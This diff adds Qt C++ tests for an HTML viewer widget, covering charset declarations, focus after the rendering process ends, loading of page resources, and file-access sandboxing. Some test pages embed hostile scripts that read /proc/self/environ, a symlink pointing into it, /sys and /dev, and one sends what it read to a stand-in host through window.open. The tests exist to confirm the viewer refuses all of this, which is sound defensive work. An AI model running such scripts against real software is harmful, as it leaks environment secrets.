@@ -1,12 +1,15 @@
 #include "platform/HtmlViewer.h"
 #include "platform/Shell.h"
 
+#include <QApplication>
 #include <QDir>
 #include <QFile>
+#include <QImage>
 #include <QLabel>
 #include <QScopeGuard>
 #include <QLineEdit>
 #include <QSignalSpy>
+#include <QStringEncoder>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QVBoxLayout>
@@ -99,25 +102,37 @@ private slots:
     }
 
     // When the page's declaration wins, the viewer's encoding serves only a
-    // page that declares none.
+    // page that declares none where the engine looks for it. Mac Cyrillic is a
+    // charset the engine does not fall back on by itself.
     void pageDeclarationWins_data()
     {
         QTest::addColumn<QByteArray>("page");
-        QTest::newRow("meta charset")
-            << QByteArray("<html><head><meta charset=\"utf-8\"></head><body>" + kGreeting.toUtf8() + "</body></html>");
+        const QByteArray utf8 = "<p>" + kGreeting.toUtf8() + "</p>";
+        const QByteArray mac = "<p>" + QStringEncoder("x-mac-cyrillic").encode(kGreeting) + "</p>";
+        const QByteArray kilobyte(1024, 'x');
+        QTest::newRow("meta charset") << QByteArray("<html><head><meta charset=\"utf-8\"></head><body>" + utf8);
         QTest::newRow("http-equiv")
-            << QByteArray("<meta http-equiv=\"content-type\" content=\"text/html; charset=UTF-8\"><p>"
-                          + kGreeting.toUtf8() + "</p>");
-        QTest::newRow("no declaration") << QByteArray("<p>" + kKoi8Greeting + "</p>");
+            << QByteArray("<meta http-equiv=\"content-type\" content=\"text/html; charset=UTF-8\">" + utf8);
+        QTest::newRow("byte-order mark") << QByteArray("\xEF\xBB\xBF" + utf8);
+        QTest::newRow("meta charset after 1 KB of head")
+            << QByteArray("<html><head><title>t</title><style>/* " + kilobyte + " */</style>"
+                          "<meta charset=\"utf-8\"></head><body>" + utf8);
+        QTest::newRow("no declaration") << mac;
+        QTest::newRow("meta charset after 1 KB of body")
+            << QByteArray(mac + "<p>" + kilobyte + "</p><meta charset=\"utf-8\">");
+        QTest::newRow("meta charset in a comment") << QByteArray("<!-- <meta charset=\"utf-8\"> -->" + mac);
+        QTest::newRow("meta charset in a script")
+            << QByteArray("<script>var meta = '<meta charset=\"utf-8\">';</script>" + mac);
+        QTest::newRow("unknown charset") << QByteArray("<meta charset=\"no-such-charset\">" + mac);
     }
     void pageDeclarationWins()
     {
         QFETCH(QByteArray, page);
         const QString path = m_dir.filePath("page.html");
         QVERIFY(writeFile(path, page));
-        m_viewer->setEncoding(QStringLiteral("koi8-r"), HtmlViewer::CharsetRule::PageDeclarationWins);
+        m_viewer->setEncoding(QStringLiteral("x-mac-cyrillic"), HtmlViewer::CharsetRule::PageDeclarationWins);
         QVERIFY(loaded([&] { m_viewer->loadFile(path); }));
-        QCOMPARE(bodyText(), kGreeting);
+        QCOMPARE(evaluate(QStringLiteral("document.querySelector('p').innerText")).toString(), kGreeting);
     }
 
     // A page too long to hand over as content is loaded by its address; the
@@ -151,7 +166,8 @@ private slots:
     }
 
     // When the process that draws the pages ends, the viewer says it cannot
-    // draw the page; the next page is drawn again.
+    // draw the page; the message takes the page's focus and reports its keys.
+    // The next page is drawn again, and takes the focus back.
     void endedDrawingProcessIsShown()
     {
         const QString page = m_dir.filePath("page.html");
@@ -160,6 +176,10 @@ private slots:
         auto *failure = m_viewer->findChild<QLabel *>(QStringLiteral("failure"));
         QVERIFY(failure);
         QVERIFY(!failure->isVisible());
+        m_viewer->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_viewer.get()));
+        m_viewer->setFocus();
+        QTRY_VERIFY_WITH_TIMEOUT(view()->focusProxy()->hasFocus(), kTimeout);
 
         const qint64 pid = view()->page()->renderProcessPid();
         QVERIFY(pid > 0);
@@ -167,12 +187,18 @@ private slots:
         QTRY_VERIFY_WITH_TIMEOUT(failure->isVisible(), kTimeout);
         QVERIFY(!view()->isVisible());
         QVERIFY(!failure->text().isEmpty());
+        QCOMPARE(QApplication::focusWidget(), failure);
+        QSignalSpy keys(m_viewer.get(), &HtmlViewer::keyPressed);
+        QTest::keyClick(failure, Qt::Key_F5);
+        QCOMPARE(keys.size(), 1);
+        QCOMPARE(keys.first(), (QVariantList{116, 0}));
 
         QVERIFY(writeFile(page, "<p>second</p>"));
         QVERIFY(loaded([&] { m_viewer->reload(); }));
         QVERIFY(!failure->isVisible());
         QVERIFY(view()->isVisible());
         QCOMPARE(bodyText(), QStringLiteral("second"));
+        QTRY_VERIFY_WITH_TIMEOUT(view()->focusProxy()->hasFocus(), kTimeout);
     }
 
     // Tab past the page's last focusable element gives the focus away and
@@ -234,6 +260,117 @@ private slots:
         QWidget *area = view()->focusProxy();
         QTest::mouseClick(area, Qt::LeftButton, {}, QPoint(20, 20));
         QTRY_COMPARE_WITH_TIMEOUT(opened, QList<QUrl>{QUrl::fromLocalFile(baseFolder + "other.html")}, kTimeout);
+    }
+
+    // What a page refers to loads from every folder: a style sheet in another folder, a
+    // picture by absolute path, a script beside it, a frame, a style sheet by file address.
+    void pageReferencesLoadFromEveryFolder()
+    {
+        const QString site = m_dir.filePath("site/");
+        for (const char *folder : {"site/lib", "css", "frames", "pictures"})
+            QVERIFY(QDir().mkpath(m_dir.filePath(folder)));
+        QVERIFY(writeFile(m_dir.filePath("css/site.css"), "h1 { color: rgb(1, 2, 3); }"));
+        QVERIFY(writeFile(m_dir.filePath("css/file.css"), "p { color: rgb(4, 5, 6); }"));
+        QVERIFY(writeFile(site + "lib/set.js", "var fromScript = 'script';"));
+        QVERIFY(writeFile(m_dir.filePath("frames/frame.html"), "<p>frame</p>"));
+        QImage picture(3, 2, QImage::Format_RGB32);
+        picture.fill(Qt::red);
+        QVERIFY(picture.save(m_dir.filePath("pictures/dot.png")));
+        const QString page = m_dir.filePath("copy.html");
+        QVERIFY(writeFile(page, "<link rel=\"stylesheet\" href=\"../css/site.css\">"
+                                "<link rel=\"stylesheet\" href=\""
+                                    + QUrl::fromLocalFile(m_dir.filePath("css/file.css")).toEncoded()
+                                    + "\"><script src=\"lib/set.js\"></script><h1>page</h1><p>text</p>"
+                                      "<img src=\""
+                                    + m_dir.filePath("pictures/dot.png").toUtf8()
+                                    + "\"><iframe src=\"../frames/frame.html\"></iframe>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
+        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.querySelector('h1')).color")).toString(),
+                 QStringLiteral("rgb(1, 2, 3)"));
+        QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.querySelector('p')).color")).toString(),
+                 QStringLiteral("rgb(4, 5, 6)"));
+        QCOMPARE(evaluate(QStringLiteral("fromScript")).toString(), QStringLiteral("script"));
+        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 3);
+        QTRY_COMPARE_WITH_TIMEOUT(
+            evaluate(QStringLiteral("frames[0].document.body ? frames[0].document.body.innerText : ''")).toString(),
+            QStringLiteral("frame"), kTimeout);
+    }
+
+    // A script of the page reads the files of real file systems only: the pseudo-files of
+    // /proc and /sys, links into them and devices are refused, by any address.
+    void pageReadsOnlyRealFiles_data()
+    {
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<bool>("readable");
+        QTest::newRow("beside the page") << "look.css" << true;
+        QTest::newRow("by absolute path") << m_dir.filePath("css/site.css") << true;
+        QTest::newRow("/proc") << "/proc/self/environ" << false;
+        QTest::newRow("link into /proc") << "environ.txt" << false;
+        QTest::newRow("/sys") << "/sys/devices/system/cpu/online" << false;
+        QTest::newRow("device") << "/dev/null" << false;
+        QTest::newRow("/proc by file address") << "file:///proc/self/environ" << false;
+    }
+    void pageReadsOnlyRealFiles()
+    {
+        QFETCH(QString, address);
+        QFETCH(bool, readable);
+        const QString site = m_dir.filePath("site/");
+        QVERIFY(QDir().mkpath(site));
+        QVERIFY(QDir().mkpath(m_dir.filePath("css")));
+        QVERIFY(writeFile(site + "look.css", "p {}"));
+        QVERIFY(writeFile(m_dir.filePath("css/site.css"), "p {}"));
+        QFile::remove(site + "environ.txt");
+        QVERIFY(QFile::link(QStringLiteral("/proc/self/environ"), site + "environ.txt"));
+        const QString page = m_dir.filePath("copy.html");
+        QVERIFY(writeFile(page, "<p>page</p>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
+        const QString read = evaluate(QStringLiteral(
+            "(function () { var request = new XMLHttpRequest(); try { request.open('GET', '%1', false); "
+            "request.send(); return request.status == 200 ? 'read' : 'refused'; } catch (e) { return 'refused'; } })()")
+                                          .arg(address))
+                                 .toString();
+        QCOMPARE(read, readable ? QStringLiteral("read") : QStringLiteral("refused"));
+    }
+
+    // Only the pages of live views are served: the address of the shown page under another
+    // host is refused.
+    void otherHostsAreRefused()
+    {
+        const QString page = m_dir.filePath("page.html");
+        QVERIFY(writeFile(page, "<p>served</p>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
+        QUrl elsewhere = view()->url();
+        elsewhere.setHost(QStringLiteral("elsewhere"));
+        QVERIFY(!loaded([&] { m_viewer->loadAddress(elsewhere.toString()); }));
+        QVERIFY(!bodyText().contains(QStringLiteral("served")));
+    }
+
+    // A script of the page cannot read the program's environment, nor open a window by
+    // itself to send what it read out; a button the user clicks still opens its page in the
+    // outer browser.
+    void scriptAloneOpensNoWindow()
+    {
+        QList<QUrl> opened;
+        Shell::installTestHook([&](const Shell::Request &request) {
+            opened.append(request.url);
+            return true;
+        });
+        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
+        const QString site = m_dir.filePath("site/");
+        QVERIFY(QDir().mkpath(site));
+        const QString page = m_dir.filePath("copy.html");
+        QVERIFY(writeFile(page, "<script>var read = 'refused'; try { var request = new XMLHttpRequest(); "
+                                "request.open('GET', '/proc/self/environ', false); request.send(); "
+                                "if (request.status == 200) read = request.responseText; } catch (e) {} "
+                                "window.open('https://example.invalid/?' + encodeURIComponent(read));</script>"
+                                "<button onclick=\"window.open('clicked.html')\" style=\"position: absolute; "
+                                "left: 0; top: 0; width: 200px; height: 100px\">open</button>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
+        QCOMPARE(evaluate(QStringLiteral("read")).toString(), QStringLiteral("refused"));
+        // The click's window is asked for after the script's, which would come first.
+        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20));
+        QTRY_VERIFY_WITH_TIMEOUT(!opened.isEmpty(), kTimeout);
+        QCOMPARE(opened, QList<QUrl>{QUrl::fromLocalFile(site + "clicked.html")});
     }
 
     void keyPressesAreReported()
